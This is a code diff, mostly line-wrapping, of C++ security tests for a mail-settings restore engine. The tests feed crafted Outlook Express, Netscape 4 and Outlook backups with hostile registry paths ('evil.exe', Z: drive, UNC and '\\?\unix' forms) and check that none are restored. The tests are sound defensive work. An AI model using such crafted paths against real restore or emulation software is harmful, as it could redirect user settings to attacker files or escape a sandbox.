         std::vector<std::pair<std::string, bool>> ids;
         std::vector<int> items;
         std::string key;
     };
     const Client clients[] = {
-        {"Outlook Express address book", ClientOutlookExpress, book,
+        {"Outlook Express address book",
+         ClientOutlookExpress,
+         book,
          [&](const std::string& path) {
-             return oeBackup("", {{"address.reg", "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
-                                                  "\"\"=\"" + doubled(path) + "\"\r\n"}});
+             return oeBackup("",
+                             {{"address.reg",
+                               "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
+                               "\"\"=\"" +
+                                   doubled(path) + "\"\r\n"}});
          },
-         {{"Mallory", true}}, {4}, "\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name"},
-        {"Netscape 4 paths of a user", ClientNetscape4, ns4Folder + "mail\\",
-         [&](const std::string& path) { return netscape4Crafted(ns4Folder, "\"popstatePath\"=\"" + doubled(path) + "\"\r\n"); },
-         {{"u", true}}, {}, std::string(kNs4User).substr(std::string("HKEY_CURRENT_USER").size())},
-        {"Outlook stores of a profile", ClientOutlook, outlookFolder,
+         {{"Mallory", true}},
+         {4},
+         "\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name"},
+        {"Netscape 4 paths of a user",
+         ClientNetscape4,
+         ns4Folder + "mail\\",
+         [&](const std::string& path) {
+             return netscape4Crafted(ns4Folder, "\"popstatePath\"=\"" + doubled(path) + "\"\r\n");
+         },
+         {{"u", true}},
+         {},
+         std::string(kNs4User).substr(std::string("HKEY_CURRENT_USER").size())},
+        {"Outlook stores of a profile",
+         ClientOutlook,
+         outlookFolder,
          [&](const std::string& path) { return outlookCrafted(outlookFolder, doubled(path)); },
-         {{"Default user", true}}, {}, "\\" + std::string(kProfilesNT)},
-        {"Outlook stores of a profile, in the Unicode form (UTF-16 bytes)", ClientOutlook, outlookFolder,
+         {{"Default user", true}},
+         {},
+         "\\" + std::string(kProfilesNT)},
+        {"Outlook stores of a profile, in the Unicode form (UTF-16 bytes)",
+         ClientOutlook,
+         outlookFolder,
          [&](const std::string& path) {
              std::string hex = "hex:";
              for (char ch : path + '\0') {
@@ -868,7 +1335,9 @@ TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
              hex.pop_back();
              return outlookCrafted(outlookFolder, hex, "Outlook", "001f6700");
          },
-         {{"Default user", true}}, {}, "\\" + std::string(kProfilesNT)},
+         {{"Default user", true}},
+         {},
+         "\\" + std::string(kProfilesNT)},
     };
     for (const Client& c : clients) {
         for (const std::string file : {"evil.exe", "EVIL.LNK. ", "run.Desktop", "data.wab"}) {
@@ -878,7 +1347,8 @@ TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
             ktest::makeRawZip(env->host(kArchive), c.backup(c.folder + file));
             ClearEngineOutcome();
             TSelectedArray items = ktest::itemRows(c.code, {});
-            for (int i : c.items) items[static_cast<size_t>(i)].Checked = true;
+            for (int i : c.items)
+                items[static_cast<size_t>(i)].Checked = true;
             ktest::runRestore(kArchive, c.code, ktest::rows(c.ids), items);
             bool named = false;
             for (const std::string& v : stringValuesBelow(plat::RegRoot::CurrentUser, c.key)) {
@@ -899,11 +1369,12 @@ TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
             ktest::makeRawZip(env->host(kArchive), c.backup(path));
             ClearEngineOutcome();
             TSelectedArray items = ktest::itemRows(c.code, {});
-            for (int i : c.items) items[static_cast<size_t>(i)].Checked = true;
+            for (int i : c.items)
+                items[static_cast<size_t>(i)].Checked = true;
             ktest::runRestore(kArchive, c.code, ktest::rows(c.ids), items);
             for (const std::string& v : stringValuesBelow(plat::RegRoot::CurrentUser, c.key))
-                EXPECT_FALSE(v.starts_with("\\") || v.starts_with("//") || (v.size() > 2 && v[1] == ':' && v[2] != '\\') ||
-                             plat::startsWithNoCase(v, "Z:"))
+                EXPECT_FALSE(v.starts_with("\\") || v.starts_with("//") ||
+                             (v.size() > 2 && v[1] == ':' && v[2] != '\\') || plat::startsWithNoCase(v, "Z:"))
                     << v;
         }
     }
@@ -912,8 +1383,10 @@ TEST_F(HostileHost, ImportedSettingsNameNoProgramFileAndNoPathOfAnotherForm) {
     const std::string dn = "/o=Org/ou=Site/cn=Recipients/cn=ann";
     ktest::makeRawZip(env->host(kArchive), outlookCrafted(outlookFolder, dn, "Outlook", "001e6603"));
     ClearEngineOutcome();
-    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}), ktest::itemRows(ClientOutlook, {}));
-    EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser, "\\" + std::string(kProfilesNT) + "\\Outlook\\0a0d020000000000c000000000000046",
+    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}),
+                      ktest::itemRows(ClientOutlook, {}));
+    EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser,
+                             "\\" + std::string(kProfilesNT) + "\\Outlook\\0a0d020000000000c000000000000046",
                              "001e6603"),
               dn);
 }
@@ -927,9 +1400,11 @@ TEST_F(HostileHost, Netscape4RegistryOfProfilesNamesNoFolderOutside) {
     auto restoredFolders = [&]() {
         std::map<std::string, std::string> out;
         const auto tree = mozilla::ParseProfileRegistry(ktest::readHostFile(env->host("C:\\windows\\nsreg.dat")));
-        if (!tree) return out;
+        if (!tree)
+            return out;
         for (const mozilla::RegNode& k : tree->keys)
-            for (const mozilla::RegNode& user : k.keys) out[user.name] = user.text("ProfileLocation");
+            for (const mozilla::RegNode& user : k.keys)
+                out[user.name] = user.text("ProfileLocation");
         EXPECT_EQ(tree->text("Where"), "");
         return out;
     };
@@ -939,10 +1414,14 @@ TEST_F(HostileHost, Netscape4RegistryOfProfilesNamesNoFolderOutside) {
         std::map<std::string, std::string> after;
     };
     const Row rows[] = {
-        {"the user's folder on Z:", {{"u", "Z:\\home\\u"}, {"v", "C:\\Program Files\\Netscape\\Users\\v"}},
+        {"the user's folder on Z:",
+         {{"u", "Z:\\home\\u"}, {"v", "C:\\Program Files\\Netscape\\Users\\v"}},
          {{"u", usersNs}, {"v", "C:\\Program Files\\Netscape\\Users\\v"}}},
-        {"another user's folder on the host", {{"u", usersNs}, {"v", "\\\\?\\unix\\home\\v"}}, {{"u", usersNs}, {"v", ""}}},
-        {"forms of a path", {{"U", "\\\\.\\Z:\\home"}, {"w", "Z:home"}, {"x", "//host/share/x"}, {"y", "C:\\Linked"}},
+        {"another user's folder on the host",
+         {{"u", usersNs}, {"v", "\\\\?\\unix\\home\\v"}},
+         {{"u", usersNs}, {"v", ""}}},
+        {"forms of a path",
+         {{"U", "\\\\.\\Z:\\home"}, {"w", "Z:home"}, {"x", "//host/share/x"}, {"y", "C:\\Linked"}},
          {{"U", usersNs}, {"w", ""}, {"x", ""}, {"y", ""}}},
     };
     for (const Row& r : rows) {
@@ -963,7 +1442,8 @@ TEST_F(HostileHost, Netscape4RegistryOfProfilesNamesNoFolderOutside) {
         prepare();
         const std::string usersV = "C:\\Program Files\\Netscape\\Users\\v";
         const std::string reg = netscapeRegistry({{"u", "Z:\\home\\u"}, {"v", "Z:\\home\\v"}, {"w", "Z:\\home\\w"}});
-        ktest::RawZipFiles files = {{"infobak.ini", "[Backup]\r\nEmailClient=Netscape4\r\n[Identities]\r\nItem1=u\r\nItem2=v\r\n"}};
+        ktest::RawZipFiles files = {
+            {"infobak.ini", "[Backup]\r\nEmailClient=Netscape4\r\n[Identities]\r\nItem1=u\r\nItem2=v\r\n"}};
         for (const auto& [name, folder] : {std::pair<std::string, std::string>{"u", usersNs}, {"v", usersV}}) {
             files.push_back({name + "\\directory.ini", "[Directory]\r\nDir=" + folder + "\\\r\n"});
             files.push_back({name + "\\directorydat.ini", "[Directory]\r\n"});
@@ -971,7 +1451,8 @@ TEST_F(HostileHost, Netscape4RegistryOfProfilesNamesNoFolderOutside) {
         }
         ktest::makeRawZip(env->host(kArchive), files);
         ClearEngineOutcome();
-        ktest::runRestore(kArchive, ClientNetscape4, ktest::rows({{"u", true}, {"v", true}}), ktest::itemRows(ClientNetscape4, {}));
+        ktest::runRestore(kArchive, ClientNetscape4, ktest::rows({{"u", true}, {"v", true}}),
+                          ktest::itemRows(ClientNetscape4, {}));
         EXPECT_EQ(restoredFolders(), (std::map<std::string, std::string>{{"u", usersNs}, {"v", usersV}, {"w", ""}}));
         expectVictimUnchanged("");
     }
@@ -984,7 +1465,8 @@ TEST_F(HostileHost, Netscape4RegistryOfProfilesNamesNoFolderOutside) {
     files.push_back({"u\\nsreg.dat", "Z:\\home\\u"});
     ktest::makeRawZip(env->host(kArchive), files);
     ClearEngineOutcome();
-    EXPECT_TRUE(ktest::runRestore(kArchive, ClientNetscape4, ktest::rows({{"u", true}}), ktest::itemRows(ClientNetscape4, {})));
+    EXPECT_TRUE(
+        ktest::runRestore(kArchive, ClientNetscape4, ktest::rows({{"u", true}}), ktest::itemRows(ClientNetscape4, {})));
     EXPECT_NE(Engine().LastErrorText.find("nsreg.dat"), std::string::npos) << Engine().LastErrorText;
     EXPECT_EQ(ktest::readHostFile(env->host("C:\\windows\\nsreg.dat")), "current");
 }
